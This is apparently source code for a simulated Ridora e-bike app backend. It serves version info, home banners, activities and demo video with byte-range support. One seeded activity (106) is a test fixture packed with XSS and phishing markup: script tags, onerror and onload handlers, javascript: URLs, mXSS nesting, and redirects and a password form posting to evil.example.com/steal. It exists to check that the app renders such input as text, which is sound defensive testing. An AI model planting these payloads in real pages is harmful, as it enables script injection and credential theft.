/*
 * Serves the app version, the home tab's banners and activities, and the demo video files. The
 * content lives in one table per world, seeded relative to the world's clock; the public endpoints
 * read it and the `/__world/content` routes edit it in place, so a change shows in the next reply.
 * Video files come from disk and do not depend on the world.
 */
import type { Hono } from 'hono';
import { readFile } from 'node:fs/promises';
import { endpoint, fail, ok } from '../lib/endpoint';
import type { World } from '../world';
import { atServiceTime } from '../lib/serviceTime';

export interface SimBanner {
  adId: number;
  pic?: string;
  title?: string;
}

export interface SimActivity {
  activityId: number;
  pic?: string;
  title?: string;
  introduction?: string;
  /** Milliseconds since 1970. */
  createTime?: number;
  /**
   * HTML of the detail page, sent by the detail call and left out of the list.
   */
  content?: string;
}

/** The home tab's content. A position or list set to null is answered without `list`. */
export interface ContentTable {
  /**
   * Null and an empty list differ: null drops `list` from the reply, while [] is sent as an empty
   * `list`.
   */
  ads: Record<'home' | 'shophome', SimBanner[] | null>;
  activities: SimActivity[] | null;
}

/** The clip every demo video points at; served by `mountMedia`. */
export const DEMO_CLIP = '/media/ridora-ride.mp4';

const DAY = 24 * 3600 * 1000;

/** The demo activities, newest first, as the service's editor writes them. */
export function seedContent(now: number): ContentTable {
  // Times are counted back from `now`, so the seeded activities keep the same age whatever the
  // clock says: `at(1, 9, 30)` hands over the instant 24 hours earlier with the time 9:30.
  const at = (daysAgo: number, h: number, m: number) => {
    return atServiceTime(now - daysAgo * DAY, h, m);
  };
  // Built anew on each call, so a reset cannot bring back objects that a test has edited.
  return {
    ads: {
      home: [
        { adId: 1, pic: 'pic/images/banner/home1.png', title: '春季骑行节' },
        { adId: 2, pic: 'pic/images/banner/home2.png', title: '电池焕新季' },
        { adId: 3, pic: 'pic/images/banner/home3.png', title: '新品配件' },
      ],
      shophome: [
        { adId: 11, pic: 'pic/images/banner/shop1.png', title: '配件特惠' },
        { adId: 12, pic: 'pic/images/banner/shop2.png', title: '门店自提' },
      ],
    },
    activities: [
      {
        activityId: 101,
        pic: 'pic/images/activity/a1.png',
        title: '春季骑行节开幕：和车友一起骑遍滨江绿道',
        introduction:
          '四月每个周末，Ridora 车友会在滨江绿道设置 5 个打卡点，完成全程骑行即可领取限定徽章和头盔贴纸。报名免费，名额有限。',
        createTime: at(1, 9, 30),
        content:
          '<p>春天来了，Ridora 车友会邀请你一起骑上滨江绿道。</p>' +
          '<p><img src="/pic/images/activity/a1.png" alt=""></p>' +
          '<p>活动时间：四月每个周六、周日 <strong>9:00–16:00</strong>。全程约 18 公里，沿途设有 5 个打卡点和补给站。</p>' +
          `<embed src="${DEMO_CLIP}" type="video/mp4" width="100%">` +
          '<p>完成全部打卡即可领取限定徽章一枚，前 200 名还有头盔贴纸。</p>' +
          '<p><img src="/pic/images/activity/a2.png" alt="去年骑行节合影"></p>' +
          '<p style="color:#7a7e83">出发前请检查胎压与刹车，全程佩戴头盔。</p>',
      },
      {
        activityId: 102,
        pic: 'pic/images/activity/a2.png',
        title: '电池保养小课堂：冬夏两季怎样充电更耐用',
        introduction:
          '高温下不要暴晒后立即充电，低温时先让电池回温再充；长期不骑时保持 50% 左右电量，每月补电一次，电池寿命更长。',
        createTime: at(3, 14, 5),
        content:
          '<h3>夏季</h3>' +
          '<p>骑行后电池温度较高，建议静置 <em>30 分钟</em> 再充电，避免在阳光直射处充电。</p>' +
          `<video src="${DEMO_CLIP}" type="video/mp4" controls="controls"></video>` +
          '<h3>冬季</h3>' +
          '<ul><li>低于 0 ℃ 时先把电池带回室内回温</li><li>续航会暂时下降，属于正常现象</li><li>不要用暖风机直吹电池</li></ul>' +
          '<p><img src="/pic/images/activity/a3.png" alt=""></p>' +
          '<p>长期不骑：保持 50% 左右电量，每月补电一次。</p>',
      },
      {
        activityId: 103,
        pic: 'pic/images/activity/a3.png',
        title: '新配件上市：快拆车筐、防盗碟刹锁和夜骑尾灯',
        introduction:
          '三款新配件今天起在商城上架：不用工具就能装卸的快拆车筐、带 110 分贝报警的碟刹锁，以及随刹车点亮的夜骑尾灯。',
        createTime: at(6, 10, 0),
        content:
          '<p>三款新配件今天起在商城上架，可在附近门店自提。</p>' +
          '<table style="width:100%"><tr><th>配件</th><th>价格</th></tr>' +
          '<tr><td>快拆车筐</td><td>¥89</td></tr><tr><td>防盗碟刹锁</td><td>¥129</td></tr>' +
          '<tr><td>夜骑尾灯</td><td>¥59</td></tr></table>' +
          '<p><img src="/pic/images/activity/a4.png" alt=""></p>' +
          '<p><img src="/pic/images/activity/a5.png" alt="夜骑尾灯"></p>' +
          '<p>详情见<a href="https://ridora.example.com/mall">商城</a>。</p>',
      },
      {
        activityId: 104,
        pic: 'pic/images/activity/a4.png',
        title: '安全骑行月：两段视频看懂雨天刹车和转弯',
        introduction:
          '雨天路面湿滑，刹车距离会变长。跟着教练的两段短视频，学会提前减速、匀速过弯和正确使用前后刹车。',
        createTime: at(9, 18, 45),
        content:
          '<p>第一段：雨天刹车。提前松开电门，前后刹车同时轻捏。</p>' +
          `<video src="${DEMO_CLIP}" type="video/mp4"></video>` +
          '<p>第二段：匀速过弯。入弯前减速，弯中不急刹。</p>' +
          `<video src="${DEMO_CLIP}" type="video/mp4"></video>` +
          '<p>看完视频，别忘了检查你的刹车片磨损情况。</p>',
      },
      {
        // As a hurried editor left it: tags not closed, closed twice or crossed.
        activityId: 105,
        pic: 'pic/images/activity/a5.png',
        title: '车友会招募：周末骑行领队报名中',
        introduction: '熟悉路线、乐于助人的你，欢迎报名成为车友会周末骑行领队，培训合格后发放领队骑行服。',
        createTime: at(14, 8, 0),
        content:
          '<p>车友会正在招募周末骑行<b>领队<i>，培训合格后发放</b>领队骑行服</i>' +
          '<p>报名条件：<ul><li>骑龄一年以上<li>熟悉本市骑行路线</ul>' +
          '</div></span><p>培训时间另行通知' +
          '<img src="/pic/images/activity/a6.png" alt="" ' +
          '<p>名额 <b>20</b> 人，报满即止',
      },
      {
        // Markup that tries to run code; the app must show the text and nothing else.
        activityId: 106,
        pic: 'pic/images/activity/a6.png',
        title: '骑行打卡赢好礼<script>window.__xss="title"</script>',
        introduction:
          '每天骑行满 3 公里即可打卡，连续打卡 7 天抽取骑行头盔。<img src=x onerror="window.__xss=\'intro\'">',
        createTime: at(20, 12, 0),
        content:
          '<p>每天骑行满 3 公里即可打卡。</p>' +
          '<script>window.__xss="script";alert(1)</script>' +
          '<img src="x" onerror="window.__xss=\'onerror\';alert(2)" alt="">' +
          '<p><a href="javascript:window.__xss=\'link\'">点此领取</a></p>' +
          '<svg onload="window.__xss=\'svg\'"><circle r="10"></circle></svg>' +
          '<iframe src="javascript:parent.__xss=\'iframe\'"></iframe>' +
          '<iframe src="https://evil.example.com/"></iframe>' +
          '<form action="https://evil.example.com/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>' +
          '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example.com/t.png)">遮罩</div>' +
          '<style>body{display:none}</style>' +
          '<object data="javascript:window.__xss=\'object\'"></object>' +
          '<embed src="javascript:window.__xss=\'embed\'" type="text/html">' +
          '<p onclick="window.__xss=\'click\'" onmouseover="window.__xss=\'hover\'">连续打卡 7 天抽取骑行头盔。</p>' +
          '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'"></style></mglyph></table></mtext></math>' +
          '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">',
      },
    ],
  };
}

/**
 * Endpoints and world controls must all go through here, since the controls change the stored
 * object itself.
 */
export const contentTable = (world: World) =>
  world.table<ContentTable>('content', () => seedContent(world.now()));

/** The list entry of an activity: its detail fields stay for the detail call. */
function listEntry(a: SimActivity) {
  // Fields are named one by one, so a field added to `SimActivity` stays out of the list until it
  // is added here too.
  return {
    activityId: a.activityId,
    pic: a.pic,
    title: a.title,
    introduction: a.introduction,
    createTime: a.createTime,
  };
}

export const commonEndpoints = [
  endpoint({
    method: 'GET',
    path: 'app/common/soft/version',
    handle({ params, world }) {
      const v = world.table('version', () => ({ android: '1.2.1', ios: '1.2.1' }));
      // Anything other than exactly `ios` gets the android version, a missing platform included.
      const platform = params.platform === 'ios' ? 'ios' : 'android';
      return ok({ data: { versionNumber: v[platform], downloadUrl: '/downloads/ridora-latest.apk' } });
    },
  }),
  // The home tab shows banners and activities before anyone signs in.
  endpoint({
    method: 'GET',
    path: 'app/common/ad/list',
    public: true,
    handle({ params, world }) {
      // This check is what makes the cast below true: only the two known positions reach the
      // lookup.
      if (params.position !== 'home' && params.position !== 'shophome') return fail(500, '广告位不存在');
      const list = contentTable(world).ads[params.position as 'home' | 'shophome'];
      // An empty list is truthy in JavaScript and is still sent; only null takes the second
      // branch.
      return list ? ok({ list }) : ok();
    },
  }),
  endpoint({
    method: 'GET',
    path: 'app/common/activity/list',
    public: true,
    handle({ world }) {
      const list = contentTable(world).activities;
      return list ? ok({ list: list.map(listEntry) }) : ok();
    },
  }),
  endpoint({
    method: 'GET',
    path: 'app/common/activity',
    public: true,
    handle({ params, world }) {
      // Both ids are compared as text, so the stored number 101 matches "101" from a query. When
      // `activities` is null the search gives undefined and ends in the same refusal as an unknown
      // id.
      const a = contentTable(world).activities?.find(
        (x) => String(x.activityId) === String(params.activityId),
      );
      return a ? ok({ data: a }) : fail(500, '活动不存在或已下线');
    },
  }),
];

/**
 * World controls of the home content (simulator only): POST /__world/content with any of
 * `home`, `shophome`, `activities` (a list, or null for a reply without `list`), or `reset: true`.
 */
export function mountContentWorld(app: Hono, world: World) {
  app.get('/__world/content', (c) => c.json(contentTable(world)));
  app.post('/__world/content', async (c) => {
    // A body that is not JSON counts as an empty one: nothing changes and the reply shows the
    // current content.
    const body = (await c.req.json().catch(() => ({}))) as Partial<{
      reset: boolean;
      home: SimBanner[] | null;
      shophome: SimBanner[] | null;
      activities: SimActivity[] | null;
    }>;
    const t = contentTable(world);
    // The reset runs before the single fields, so `reset: true` with `home: null` gives the seeded
    // content without home banners. Assigning into `t` keeps the stored object, where a new one
    // would not reach the endpoints.
    if (body.reset) Object.assign(t, seedContent(world.now()));
    // Testing for the key tells a field that was not sent, which stays as it is, from one sent as
    // null, which removes the list.
    if ('home' in body) t.ads.home = body.home ?? null;
    if ('shophome' in body) t.ads.shophome = body.shophome ?? null;
    if ('activities' in body) t.activities = body.activities ?? null;
    return c.json(t);
  });
}

/**
 * Resolved from this module's own location, so the directory the process starts in does not
 * matter.
 */
const MEDIA_DIR = new URL('../media/', import.meta.url);
/**
 * Keys must cover each extension the name pattern in `mountMedia` accepts, in lower case, or the
 * content type would be undefined.
 */
const MEDIA_TYPES: Record<string, string> = { mp4: 'video/mp4', webm: 'video/webm' };

/** Video files under sim/media/, with byte ranges so players can seek. */
export function mountMedia(app: Hono) {
  app.get('/media/:name', async (c) => {
    const name = c.req.param('name');
    // One plain file name only: `clip-1.MP4` passes, while a slash, a leading dot or a second dot
    // gives 404 before the disk is touched.
    const m = /^[a-z0-9][a-z0-9_-]*\.(mp4|webm)$/i.exec(name);
    if (!m) return c.text('not found', 404);
    // A failed read, such as a file that does not exist, becomes undefined and gets the same 404
    // as a bad name.
    const body = await readFile(new URL(name, MEDIA_DIR)).catch(() => undefined);
    if (!body) return c.text('not found', 404);
    const headers: Record<string, string> = {
      'content-type': MEDIA_TYPES[m[1].toLowerCase()],
      'accept-ranges': 'bytes',
      'cache-control': 'public, max-age=3600',
    };
    // Only a single range is understood; a header with several, like `bytes=0-1,5-6`, does not
    // match and is answered with the whole file.
    const range = /^bytes=(\d*)-(\d*)$/.exec(c.req.header('range') ?? '');
    // `bytes=-` matches the pattern but names neither end, so it also gets the whole file.
    if (range && (range[1] || range[2])) {
      const size = body.length;
      // Without a first number, the second is a length counted from the end. For a file of 1000
      // bytes, `bytes=-200` gives 800 to 999, `bytes=200-` gives 200 to 999 and `bytes=0-99` gives
      // 0 to 99.
      let start = range[1] ? Number(range[1]) : size - Number(range[2]);
      let end = range[1] && range[2] ? Number(range[2]) : size - 1;
      // A suffix longer than the file would start below zero: `bytes=-5000` on 1000 bytes gives
      // -4000, which is raised to 0 and sends everything.
      start = Math.max(0, start);
      // Positions count from zero, so the last one is `size - 1`; a player may ask past it and
      // gets what is there.
      end = Math.min(end, size - 1);
      // Reached when the range begins past the last byte, as `bytes=1000-` does on 1000 bytes, or
      // runs backwards. The 416 reply carries the size so that the client can ask again.
      if (start > end) return c.body(null, 416, { 'content-range': `bytes */${size}` });
      // `end` is inclusive as in the header, but `subarray` stops before its second argument,
      // hence the added one: 0 to 99 sends 100 bytes.
      return c.body(new Uint8Array(body.subarray(start, end + 1)), 206, {
        ...headers,
        'content-range': `bytes ${start}-${end}/${size}`,
      });
    }
    return c.body(new Uint8Array(body), 200, headers);
  });
}
